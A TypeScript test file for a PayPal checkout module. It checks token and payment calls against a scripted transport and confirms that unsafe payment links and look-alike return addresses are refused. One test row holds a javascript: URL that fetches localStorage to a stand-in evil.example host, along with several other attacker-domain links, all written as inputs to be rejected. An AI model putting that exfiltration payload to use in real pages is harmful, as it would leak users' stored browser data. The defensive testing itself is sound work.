/*
 * Runs the PayPal calls, and the checkout steps built on them, against a scripted transport
 * instead of the network. A test lists the answers in the order the calls will ask for them, then
 * checks the results, the recorded requests or the errors handed to the handler. Each test builds
 * its own transport, so no queue is shared between them. The checkout tests ask for a token first
 * and a payment second, and their answers must be listed in that order.
 */
import { describe, expect, it } from 'vitest';
import type { HttpTransport, TransportRequest } from '../http_transport';
import { TransportError } from '../http_transport';
import { S } from '../../generated/l10n';
import { PaypalCheckout, type UsePaypalProps } from './paypal_checkout';
import { kTokenRefused, kTokenUnreachable, PaypalServices, paypalRestBase } from './paypal_services';

const secret = 'demo-paypal-secret-not-real';
/**
 * Passed in explicitly so that expected addresses do not depend on the build's settings; the
 * closing slash keeps relative paths under it.
 */
const base = 'https://rest.example/';

/** Answers each call in turn and keeps what was sent. */
function fakeTransport(...answers: Array<{ status: number; body: unknown } | 'offline' | 'not json'>) {
  const sent: TransportRequest[] = [];
  const via: HttpTransport = {
    async post(request) {
      // Recorded before the answer is chosen, so a call that ends offline is kept too.
      sent.push(request);
      const answer = answers.shift();
      // A call beyond the scripted answers also counts as offline, so an unexpected request shows
      // up as a connection failure.
      if (answer === undefined || answer === 'offline') throw new TransportError('unreachable');
      // The status is 200 on purpose: what fails is the parsing, not the status check.
      if (answer === 'not json') return { status: 200, body: new TextEncoder().encode('<html>') };
      return { status: answer.status, body: new TextEncoder().encode(JSON.stringify(answer.body)) };
    },
  };
  return { via, sent };
}

const services = (via: HttpTransport) => new PaypalServices('client-1', secret, false, via, base);

describe('the PayPal REST calls', () => {
  it('asks the token with Basic credentials in the Authorization header only', async () => {
    const { via, sent } = fakeTransport({ status: 200, body: { access_token: 'TOKEN-1' } });
    expect(await services(via).getAccessToken()).toEqual({ error: false, message: 'Success', token: 'TOKEN-1' });
    expect(sent[0]!.url).toBe('https://rest.example/v1/oauth2/token?grant_type=client_credentials');
    expect(sent[0]!.headers.Authorization).toBe(`Basic ${btoa(`client-1:${secret}`)}`);
    expect(sent[0]!.text).toBe('');
    // The secret is nowhere but in that header.
    expect(JSON.stringify({ url: sent[0]!.url, text: sent[0]!.text })).not.toContain(secret);
  });

  // The body is decoded before the status is looked at. A 401 with JSON therefore reads as
  // refused, while a body that is no JSON throws and is reported like a lost connection, even on
  // 200.
  it.each([
    ['a refusal', { status: 401, body: { error: 'invalid_client' } }, kTokenRefused],
    ['an answer without a token', { status: 200, body: {} }, kTokenRefused],
    ['no connection', 'offline' as const, kTokenUnreachable],
    ['an answer that is no JSON', 'not json' as const, kTokenUnreachable],
  ])('reports %s as "%s"', async (_name, answer, message) => {
    const { via } = fakeTransport(answer);
    expect(await services(via).getAccessToken()).toEqual({ error: true, message });
  });

  it('reads the approval and execute links of a created payment, and {} without links', async () => {
    const links = [
      { rel: 'self', href: 'https://rest.example/v1/payments/payment/P' },
      { rel: 'approval_url', href: 'https://paypal.example/checkoutnow?token=EC-1' },
      { rel: 'execute', href: 'https://rest.example/v1/payments/payment/P/execute' },
    ];
    const { via, sent } = fakeTransport({ status: 201, body: { id: 'P', links } }, { status: 201, body: { id: 'P' } }, { status: 400, body: { name: 'VALIDATION_ERROR' } });
    const s = services(via);
    // Links are found by `rel`, not by position; "self" comes first here and must be passed over.
    expect(await s.createPaypalPayment({ intent: 'sale' }, 'T')).toEqual({ approvalUrl: links[1]!.href, executeUrl: links[2]!.href });
    expect(sent[0]!.headers).toEqual({ 'content-type': 'application/json', Authorization: 'Bearer T' });
    expect(await s.createPaypalPayment({}, 'T')).toEqual({});
    // Any status but 201 returns PayPal's answer unchanged rather than throwing, so the caller has
    // to recognise a refusal by its shape.
    expect(await s.createPaypalPayment({}, 'T')).toEqual({ name: 'VALIDATION_ERROR' });
  });

  it('counts an execution as paid only on 200 with state "approved"', async () => {
    const { via, sent } = fakeTransport({ status: 200, body: { state: 'approved', cart: 'C1' } }, { status: 200, body: { state: 'created' } }, 'offline');
    const s = services(via);
    expect(await s.executePayment('https://rest.example/x', 'PAYER', 'T')).toEqual({ error: false, message: 'Success', data: { state: 'approved', cart: 'C1' } });
    expect(JSON.parse(sent[0]!.text)).toEqual({ payer_id: 'PAYER' });
    expect(await s.executePayment('https://rest.example/x', 'PAYER', 'T')).toMatchObject({ error: true, data: { state: 'created' } });
    // A lost connection is caught and marked with `exception: true` and null data, which sets it
    // apart from an answer that was read but not approved.
    expect(await s.executePayment('https://rest.example/x', 'PAYER', 'T')).toMatchObject({ error: true, exception: true, data: null });
  });

  it('forgets its credentials', async () => {
    const { via, sent } = fakeTransport({ status: 401, body: {} });
    const s = services(via);
    s.forget();
    await s.getAccessToken();
    // After `forget` the call still goes out, but its credentials are just the colon that
    // separates id and secret.
    expect(sent[0]!.headers.Authorization).toBe(`Basic ${btoa(':')}`);
  });

  it('takes the sandbox base when the switch says so', () => {
    expect(paypalRestBase(true)).not.toBe(paypalRestBase(false));
    // Neither transport nor base is given, so the constructor's defaults apply; nothing is sent.
    expect(new PaypalServices('c', 's', true).restBase).toBe(paypalRestBase(true));
  });
});

describe('the PayPal screen\'s steps', () => {
  function checkout(...answers: Parameters<typeof fakeTransport>) {
    const errors: unknown[] = [];
    const props: UsePaypalProps = {
      successHandler: () => undefined,
      cancelHandler: () => undefined,
      // Keeps the raw value handed over; `void` drops the number that `push` returns.
      errorHandler: (e) => void errors.push(e),
      returnAddress: 'https://app.example/paypal/return.html',
      cancelAddress: 'https://app.example/paypal/cancel.html',
      payerNote: '.',
      paypalClientId: 'client-1',
      paypalSecret: secret,
      transactionList: [],
      useSandbox: false,
    };
    const { via } = fakeTransport(...answers);
    return { c: new PaypalCheckout(props, new PaypalServices('client-1', secret, false, via, base)), errors };
  }

  it('is ready with the approval page once the token and the payment are there', async () => {
    const { c, errors } = checkout({ status: 200, body: { access_token: 'T' } }, { status: 201, body: { links: [{ rel: 'approval_url', href: 'https://rest.example/checkoutnow?token=1' }] } });
    await c.loadPayment();
    // The creation answer has no execute link, and the payment still becomes ready with an empty
    // execute address.
    expect([c.phase, c.checkoutAddress, c.executeAddress, c.accessToken]).toEqual(['ready', 'https://rest.example/checkoutnow?token=1', '', 'T']);
    expect(errors).toEqual([]);
  });

  it.each([
    ['a refused token', [{ status: 401, body: {} }], kTokenRefused],
    ['a creation without links', [{ status: 200, body: { access_token: 'T' } }, { status: 201, body: {} }], {}],
    ['a refused creation', [{ status: 200, body: { access_token: 'T' } }, { status: 400, body: { name: 'X' } }], { name: 'X' }],
  ] as const)('fails on %s, handing the error over', async (_name, answers, error) => {
    // `as const` makes the rows readonly tuples, which the mutable parameter type does not accept
    // without this cast.
    const { c, errors } = checkout(...(answers as unknown as Parameters<typeof fakeTransport>));
    await c.loadPayment();
    expect(c.phase).toBe('failed');
    expect(errors).toEqual([error]);
  });

  // The three calls share one checkout and their order matters. The look-alike must not use up the
  // single step, since the cancel after it is still recognised; once the cancel is taken, even the
  // true return address yields "none".
  it('recognises the return and the cancel once, by origin and path', () => {
    const { c } = checkout();
    expect(c.stepFor('https://evil.example/?u=https://app.example/paypal/return.html')).toEqual({ kind: 'none' });
    expect(c.stepFor('https://app.example/paypal/cancel.html?token=EC-1')).toEqual({ kind: 'cancel', params: { token: 'EC-1' } });
    expect(c.stepFor('https://app.example/paypal/return.html?PayerID=X')).toEqual({ kind: 'none' });
  });

  // The last two rows pair an acceptable approval link with a bad execute link: one bad link fails
  // the whole payment before anything can be opened.
  it.each([
    ['a script approval link', 'javascript:fetch("https://evil.example/?"+localStorage)', ''],
    ['an approval link on another site', 'https://evil.example/checkoutnow?token=1', ''],
    ['an approval link over plain http', 'http://rest.example/checkoutnow?token=1', ''],
    ['an execute link on another site', 'https://rest.example/checkoutnow?token=1', 'https://evil.example/v1/payments/payment/P/execute'],
    ['an execute link over plain http', 'https://rest.example/checkoutnow?token=1', 'http://rest.example/v1/payments/payment/P/execute'],
  ])('refuses %s in plain words and opens nothing', async (_name, approval, execute) => {
    const links = [{ rel: 'approval_url', href: approval }, ...(execute ? [{ rel: 'execute', href: execute }] : [])];
    const { c, errors } = checkout({ status: 200, body: { access_token: 'T' } }, { status: 201, body: { links } });
    await c.loadPayment();
    expect([c.phase, c.checkoutAddress]).toEqual(['failed', '']);
    // Compared with the current catalogue's text, so the check holds in whichever language is
    // loaded.
    expect(errors).toEqual([S.current.payment_address_refused]);
  });
});
